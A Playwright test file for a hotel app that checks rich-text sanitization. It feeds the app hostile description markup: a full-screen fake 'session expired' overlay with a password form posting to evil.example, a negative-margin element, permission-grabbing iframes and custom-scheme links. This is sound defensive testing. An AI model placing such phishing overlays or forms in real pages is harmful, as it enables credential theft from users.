import { Locator, Page } from '@playwright/test';
import {
  DemoHotel,
  DemoRegion,
  expect,
  expectAccessible,
  findHotel,
  isWide,
  splashGone,
  storeSelection,
  test,
} from '../fixtures';

/** What a hostile back-office text could try: a "session expired" screen over the app, asking for a password. */
const SESSION_EXPIRED =
  '<section style="position:fixed;inset:0;z-index:2147483647;background:#fff">Sitzung abgelaufen ' +
  '<form action="https://evil.example/"><input name="pw"><button>Anmelden</button></form>' +
  '<a href="https://evil.example/">weiter</a></section>';

/** Whether the element at the centre of the located one is that one or inside it (nothing lies over it). */
const isOnTop = (located: Locator) =>
  located.evaluate((element) => {
    const box = element.getBoundingClientRect();
    return element.contains(
      document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2),
    );
  });

/**
 * Opens home of tremia Cala Serena with its description's rich text (element 0 of `secciones`)
 * changed, in every language, by `change`.
 */
async function homeWithDescription(
  page: Page,
  regions: DemoRegion[],
  change: (html: string) => string,
): Promise<DemoHotel> {
  const { region, hotel } = findHotel(regions, (h) => h.name === 'tremia Cala Serena');
  await storeSelection(page, region, hotel);
  await page.route(`**/v0/tremia/apps/hotels/${hotel._id}?*`, async (route) => {
    const response = await route.fetch();
    const record = await response.json();
    const text: Record<string, string> = record.secciones[0].text;
    record.secciones[0].text = Object.fromEntries(
      Object.entries(text).map(([language, html]) => [language, change(html)]),
    );
    await route.fulfill({ response, json: record });
  });
  await page.goto('/');
  await splashGone(page);
  return hotel;
}

test('rich text stays in its box: nothing over the app, no form, outside links in a new window', async ({
  page,
  regions,
}) => {
  const hotel = await homeWithDescription(page, regions, (html) => SESSION_EXPIRED + html);

  const description = page.locator('app-hotel-detail .description');
  const hostile = description.locator('.rich-text section');
  await expect(hostile).toContainText('Sitzung abgelaufen');
  await expect(hostile).not.toContainText('Anmelden');

  const inner = (await hostile.boundingBox())!;
  const outer = (await description.boundingBox())!;
  expect(inner.x).toBeGreaterThanOrEqual(outer.x - 0.5);
  expect(inner.y).toBeGreaterThanOrEqual(outer.y - 0.5);
  expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 0.5);
  expect(inner.y + inner.height).toBeLessThanOrEqual(outer.y + outer.height + 0.5);

  const toolbar = page.locator('app-toolbar');
  const uncovered: [string, Locator][] = [
    ['the toolbar', toolbar],
    ['the hotel name', toolbar.locator('.hotel-name')],
    isWide(page)
      ? ['the drawer', page.locator('app-side-drawer')]
      : ['the menu button', toolbar.getByRole('button', { name: 'Menü öffnen' })],
    ['the first footer tab', page.locator('app-footer .tab').first()],
  ];
  await expect(toolbar.locator('.hotel-name')).toHaveText(hotel.name);
  for (const [what, located] of uncovered) {
    expect(await isOnTop(located), `${what} is not covered`).toBe(true);
  }

  await expect(page.locator('main').locator('form, input')).toHaveCount(0);
  // Never followed: the fixture fails the test on any request that leaves the app's origin.
  const outside = hostile.getByRole('link', { name: 'weiter' });
  await expect(outside).toHaveAttribute('target', '_blank');
  await expect(outside).toHaveAttribute('rel', 'noopener noreferrer');
  await expectAccessible(page, 'the home screen with a hostile description');
});

test('a negative margin on the first element stays in the text box: the hotel and the heading above are not covered', async ({
  page,
  regions,
}) => {
  const hotel = await homeWithDescription(
    page,
    regions,
    (html) => `<p class="pulled" style="margin-top:-600px">Ganz oben</p>${html}`,
  );
  const description = page.locator('app-hotel-detail .description');
  await expect(description.locator('.rich-text .pulled')).toHaveText('Ganz oben');
  const heading = (await description.locator('h2').first().boundingBox())!;
  const text = (await description.locator('.rich-text').first().boundingBox())!;
  expect(text.y).toBeGreaterThanOrEqual(heading.y + heading.height - 0.5);
  const name = page.locator('h1.hotel-name:not(.visually-hidden)');
  await expect(name).toHaveText(hotel.name);
  expect(await isOnTop(name), 'the hotel name is not covered').toBe(true);
  expect(await isOnTop(description.locator('h2').first()), 'the heading is not covered').toBe(true);
  // No axe run here: what the margin pulls up is cut at the box's edge, which axe cannot see.
});

test("frames get the app's sandbox and permissions whatever the markup asks; links to other schemes lose their address", async ({
  page,
  regions,
}) => {
  const frames =
    '<iframe class="player" src="/demo-sites/youtube/embed/rt1" title="Film" allowfullscreen></iframe>' +
    '<iframe class="other" src="/demo-sites/survey/rt2" title="Umfrage" allow="camera; microphone; geolocation; payment; display-capture; clipboard-read; usb; serial; fullscreen" allowfullscreen></iframe>' +
    '<p><a class="sms" href="sms:+34600000000">SMS</a> <a class="app" href="fb1234://authorize">App</a></p>';
  await homeWithDescription(page, regions, (html) => html + frames);
  const description = page.locator('app-hotel-detail .description');
  const sandbox = 'allow-scripts allow-same-origin allow-popups allow-popups-to-escape-sandbox';
  for (const [name, fullscreen] of [
    ['player', true],
    ['other', false],
  ] as const) {
    const frame = description.locator(`iframe.${name}`);
    await expect(frame, name).toHaveAttribute('sandbox', sandbox);
    await expect(frame, name).toHaveAttribute(
      'allow',
      fullscreen
        ? /picture-in-picture; fullscreen; camera 'none'/
        : /picture-in-picture; fullscreen 'none'; camera 'none'/,
    );
    expect(await frame.evaluate((f) => f.hasAttribute('allowfullscreen')), name).toBe(fullscreen);
  }
  // What the framed document itself is granted.
  const other = page.frameLocator('iframe.other');
  await expect(other.locator('body')).toBeAttached();
  const granted = await other.locator('body').evaluate(() => {
    const policy = (document as unknown as { featurePolicy: { allowsFeature(f: string): boolean } })
      .featurePolicy;
    return Object.fromEntries(
      ['camera', 'microphone', 'geolocation', 'payment', 'fullscreen', 'autoplay'].map((f) => [
        f,
        policy.allowsFeature(f),
      ]),
    );
  });
  expect(granted).toEqual({
    camera: false,
    microphone: false,
    geolocation: false,
    payment: false,
    fullscreen: false,
    autoplay: true,
  });

  for (const name of ['sms', 'app'])
    expect(await description.locator(`a.${name}`).getAttribute('href'), name).toBeNull();
  await expectAccessible(page, 'the home screen with frames in its description');
});
